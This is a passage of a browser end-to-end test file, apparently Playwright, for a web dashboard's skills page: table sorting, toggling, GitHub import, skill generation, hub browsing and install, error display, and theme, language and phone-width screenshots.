        head: Array.from(document.querySelectorAll('.skills-table th')).map((h) => h.textContent),
        sources: Array.from(document.querySelectorAll('.skills-table tr[data-id] td:nth-child(4)')).map((c) => c.textContent),
        desc: document.querySelector('.skills-table tr[data-id="web-search"] .text-dim').textContent.length,
        builtin: document.querySelector('.skills-table tr[data-id="core"]').className,
        actions: Array.from(document.querySelectorAll('.skills-table tr[data-id] td:last-child')).map((c) => c.textContent.replace(/\s+/g, '')),
        count: document.getElementById('skills-count-my').textContent,
        bold: document.querySelectorAll('.skills-table .text-dim b').length,
      }));
      assert.deepEqual(r.head, ['Status', 'Name', 'Category', 'Source', 'Installed ▼', 'Actions']);
      assert.deepEqual(r.sources, ['✏️ Manual', '🔗 GitHub', '-']);
      assert.equal(r.desc, 83);
      assert.equal(r.builtin, 'dim');
      assert.deepEqual(r.actions, ['📄🗑️', '🔄📄🗑️', '📄']);
      assert.equal(r.count, '3');
      assert.equal(r.bold, 0);
      await page.click('th[data-field="name"]');
      assert.deepEqual(await rows(page), ['core', 'notes', 'web-search']);
      await page.click('th[data-field="name"]');
      assert.deepEqual(await rows(page), ['web-search', 'notes', 'core']);
      await page.click('th[data-field="created_at"]');
      assert.equal(await page.textContent('th[data-field="created_at"]'), 'Installed ▼', 'another column starts descending');
      await page.check('#skills-enabled-only');
      assert.deepEqual(await rows(page), ['notes', 'web-search']);
      await page.uncheck('#skills-enabled-only');
      await shot(page, 'skills-light');
    });

    test('switch, detail, upgrade error and delete call their endpoints', async () => {
      const { page, fake } = ctx;
      await page.click('.skills-table tr[data-id="notes"] input[data-act="skill-toggle"]');
      await page.waitForFunction(() => document.querySelector('.skills-table tr[data-id="notes"]').className === 'dim');
      assert.deepEqual(fake.calls('/api/skills/toggle')[0].body, { id: 'notes', enabled: false });
      await page.click('.skills-table tr[data-id="web-search"] td:nth-child(5)');
      await page.waitForSelector('.modal #skill-detail-toggle');
      const detail = await page.innerText('.modal');
      assert.ok(detail.includes('⚡ Trigger') && detail.includes('🏷️ Tags') && detail.includes('# Search'), detail);
      await page.click('.modal .modal-close');
      await page.click('.skills-table tr[data-id="web-search"] [data-act="skill-upgrade"]');
      await page.waitForFunction(() => Array.from(document.querySelectorAll('.result-toast')).some((t) => t.textContent === 'Error: not from GitHub'));
      assert.equal(ctx.page.__dialogs.pop().message, 'Upgrade skill "web-search" from source?');
      await page.click('.skills-table tr[data-id="notes"] [data-act="skill-delete"]');
      await page.waitForFunction(() => !document.querySelector('.skills-table tr[data-id="notes"]'));
      assert.equal(ctx.page.__dialogs.pop().message, 'Delete skill "notes"? This cannot be undone.');
    });

    test('import, generate and create dialogs', async () => {
      const { page, fake } = ctx;
      await page.click('#skills-import-btn');
      await page.click('#gh-discover');
      assert.ok((await notices(page)).includes('Please enter a GitHub repository URL'));
      await page.fill('#gh-repo', 'empty/repo');
      await page.click('#gh-discover');
      await page.waitForFunction(() => document.getElementById('gh-results').textContent === 'No SKILL.md files found in this repository.');
      await page.click('[data-act="gh-suggest"]');
      await page.waitForSelector('.gh-card');
      await page.click('[data-act="gh-import"][data-index="0"]');
      await page.waitForFunction(() => Array.from(document.querySelectorAll('.result-toast')).some((t) => t.textContent === 'Imported: Alpha'));
      await page.waitForFunction(() => !document.querySelector('[data-act="gh-import"][data-index="0"]'));
      assert.equal(fake.calls('/api/skills/github/import')[0].body.id, 'alpha');
      await page.click('[data-act="gh-import-all"]');
      // The cards give way to the progress line before the request goes out.
      await until(() => fake.calls('/api/skills/github/import-repo').length === 1);
      assert.deepEqual(fake.calls('/api/skills/github/import-repo')[0].body, { repo_url: 'anthropics/skills' });
      await page.waitForFunction(() => !document.querySelector('.gh-card'));

      await page.click('#skills-generate-btn');
      await page.click('#gen-go');
      assert.ok((await notices(page)).includes('Please enter a topic'));
      fake.state.generateAnswer = { status: 'error', error: 'model said no', raw_content: 'RAW <b>text</b>' };
      await page.fill('#gen-topic', 'daily standup');
      await page.click('#gen-go');
      await page.waitForSelector('#gen-result details');
      assert.equal(await page.textContent('#gen-result .error-text'), '❌ model said no');
      assert.equal(await page.textContent('#gen-result pre'), 'RAW <b>text</b>');
      delete fake.state.generateAnswer;
      await page.click('#gen-go');
      await page.waitForFunction(() => document.getElementById('gen-result').textContent === '✅ Skill "Generated" generated and installed!');
      await page.waitForFunction(() => !document.getElementById('gen-go'), null, { timeout: 4000 });

      await page.click('#skills-create-btn');
      await page.fill('#cs-id', 'mine');
      await page.click('#cs-save');
      assert.ok((await notices(page)).includes('ID, Name, and Content are required'));
      await page.fill('#cs-name', 'Mine');
      await page.fill('#cs-tags', ' a, ,b ');
      await page.fill('#cs-content', '# body');
      await page.click('#cs-save');
      await page.waitForSelector('.skills-table tr[data-id="mine"]');
      const body = fake.calls('/api/skills/create')[0].body;
      assert.deepEqual([body.tags, body.enabled], [['a', 'b'], true]);
    });

    test('hub: bar, browse, translation, errors, search and install act on the shown card', async () => {
      const { page, fake } = ctx;
      await page.click('[data-skill-tab="hub"]');
      await page.waitForSelector('.hub-card');
      await page.waitForFunction(() => document.querySelector('.hub-tr') && !document.querySelector('.hub-tr.pending'));
      const h = await page.evaluate(() => ({
        bar: Array.from(document.querySelectorAll('#hub-bar .hub')).map((e) => e.textContent.replace(/\s+/g, ' ').trim()),
        cards: Array.from(document.querySelectorAll('.hub-card b')).map((e) => e.textContent),
        tr: Array.from(document.querySelectorAll('.hub-card .hub-tr')).map((e) => e.textContent),
        installed: Array.from(document.querySelectorAll('.hub-card .tag.ok')).length,
      }));
      assert.deepEqual(h.bar, ['⭐ Official', '📦 Mine ✕', '🐾 Tovalux']);
      assert.deepEqual(h.cards, ['Gamma', 'Alpha', 'Web Search'], 'installed last, by name');
      assert.deepEqual(h.tr, ['译：Alpha does things in English', '译：already here']);
      assert.equal(h.installed, 2, 'Alpha was imported before, Web Search is installed');
      assert.deepEqual(fake.calls('/api/skills/translate')[0].body, { texts: ['Alpha does things in English', 'already here'], target: 'zh' });

      await page.fill('#hub-search', 'gamma');
      await page.waitForFunction(() => document.querySelectorAll('.hub-card').length === 1);
      await page.click('.hub-card [data-act="hub-install"]');
      await page.waitForFunction(() => document.querySelectorAll('.hub-card .tag.ok').length === 1);
      assert.deepEqual(fake.calls('/api/skills/github/import').pop().body, { id: 'gamma', repo_url: 'https://github.com/o/skills', name: 'Gamma',
        path: 'skills/gamma', raw_url: '', description: '中文描述的技能', category: '' });
      await page.fill('#hub-search', '');

      fake.state.hubErrors = { h2: 'GitHub API 403 rate limit exceeded' };
      await page.click('#hub-bar [data-id="h2"]');
      await page.waitForFunction(() => document.getElementById('hub-list').textContent.includes('rate limited'));
      assert.equal(await page.textContent('#hub-list .mono'), 'GitHub API 403 rate limit exceeded');
      // The search cleared just before must not redraw the failed hub over its error.
      await page.waitForTimeout(400);
      assert.ok((await page.textContent('#hub-list')).includes('rate limited'), 'the error stays after the search settles');
      delete fake.state.hubErrors;
      await page.click('#hub-bar [data-id="h2"]');
      await page.waitForFunction(() => document.getElementById('hub-list').textContent.includes('📭'));
      const browses = fake.calls('/api/skills/hubs/browse').filter((r) => r.query.id === 'h2').length;
      await page.click('#hub-bar [data-id="h1"]');
      await page.click('#hub-bar [data-id="h2"]');
      await page.waitForFunction((n) => true, browses);
      await until(() => fake.calls('/api/skills/hubs/browse').filter((r) => r.query.id === 'h2').length === browses + 1);

      await page.click('#hub-bar [data-id="h3"]');
      await page.waitForFunction(() => document.querySelector('.hub-card b') && document.querySelector('.hub-card b').textContent === 'High');
      await page.click('.hub-card [data-act="hub-learn"]');
      const learn = await page.innerText('.modal');
      assert.ok(learn.includes('🐾 Tovalux') && learn.includes('⬇️ 99 downloads') && learn.includes('Slug: a/high'), learn);
      await page.click('#hub-learn-install');
      await until(() => fake.calls('/api/skills/tovalux/install').length === 1);
      assert.deepEqual(fake.calls('/api/skills/tovalux/install')[0].body, { slug: 'a/high', name: 'High', description: 'many stars', version: '1.2',
        hub_url: 'https://tovalux.example' });
      await page.click('#hub-bar [data-id="h2"] .hub-remove');
      await page.waitForFunction(() => !document.querySelector('#hub-bar [data-id="h2"]'));
      assert.deepEqual(fake.calls('/api/skills/hubs', 'DELETE')[0].query, { id: 'h2' });
      await shot(page, 'skills-hub');
    });
  });

  pagesTest('a failing list endpoint leaves a readable error on each page', async () => {
    const cases = [
      // page, failing path, where the error shows, its text
      ['dashboard', '/api/workspace', '#ws-view', 'Error: boom'],
      ['about', '/api/backup/list', '#about-backup-list', '加载失败'],
      ['tasks', '/api/tasks', '#task-list', 'Error loading tasks: boom'],
      ['router', '/api/router/providers', '#router-providers', 'Error: boom'],
      ['skills', '/api/skills', '#skills-table', 'Error: boom'],
      ['channels', '/api/gateways', '#channels-list', 'Error: boom'],
      ['projects', '/api/sandbox/runtimes', '#projects-runtimes', 'Error: boom'],
      ['memory', '/api/memory', '#memory-cards', 'Error: boom'],
      ['growth', '/api/growth/stats', '#growth-records', 'Error: boom'],
    ];
    const { context, page, fake } = await open();
    for (const [name, path, where, text] of cases) {
      fake.fail.set(path, { status: 500, body: 'boom\n', contentType: 'text/plain' });
      await nav(page, name === 'dashboard' ? 'chat' : 'dashboard');
      await nav(page, name);
      await page.waitForFunction(([w, x]) => document.querySelector(w) && document.querySelector(w).textContent.trim() === x, [where, text])
        .catch(async () => assert.fail(name + ': ' + JSON.stringify(await page.textContent(where))));
      fake.fail.delete(path);
    }
    await context.close();
  });

  pagesTest('every page in two themes and two languages, and at phone width', async () => {
    const names = ['dashboard', 'chat', 'tasks', 'skills', 'router', 'channels', 'projects', 'memory', 'growth', 'profile', 'about'];
    const variants = [
      { suffix: 'light-en', theme: 'light', lang: 'en', viewport: { width: 1280, height: 860 } },
      { suffix: 'dark-zh', theme: 'dark', lang: 'zh', viewport: { width: 1280, height: 860 } },
      { suffix: 'phone', theme: 'light', lang: 'en', viewport: { width: 390, height: 844 } },
    ];
    for (const v of variants) {
      const { context, page, errors } = await open({ viewport: v.viewport, storage: { zuvo_theme: v.theme, zuvo_lang: v.lang },
        prepare: countFetches });
      for (const name of names) {
        await page.evaluate((n) => window.zuvo.pages[n] && document.querySelector('[data-page="' + n + '"]').click(), name);
        await page.waitForSelector('#page-' + name + '.active');
        await fetchesRead(page);
        await shot(page, 'page-' + name + '-' + v.suffix);
        const overflow = await page.evaluate(() => document.documentElement.scrollWidth - window.innerWidth);
        assert.ok(overflow <= 0, name + ' ' + v.suffix + ' overflows by ' + overflow + ' px');
      }
      assert.deepEqual(errors, []);
      await context.close();
    }
  });
}
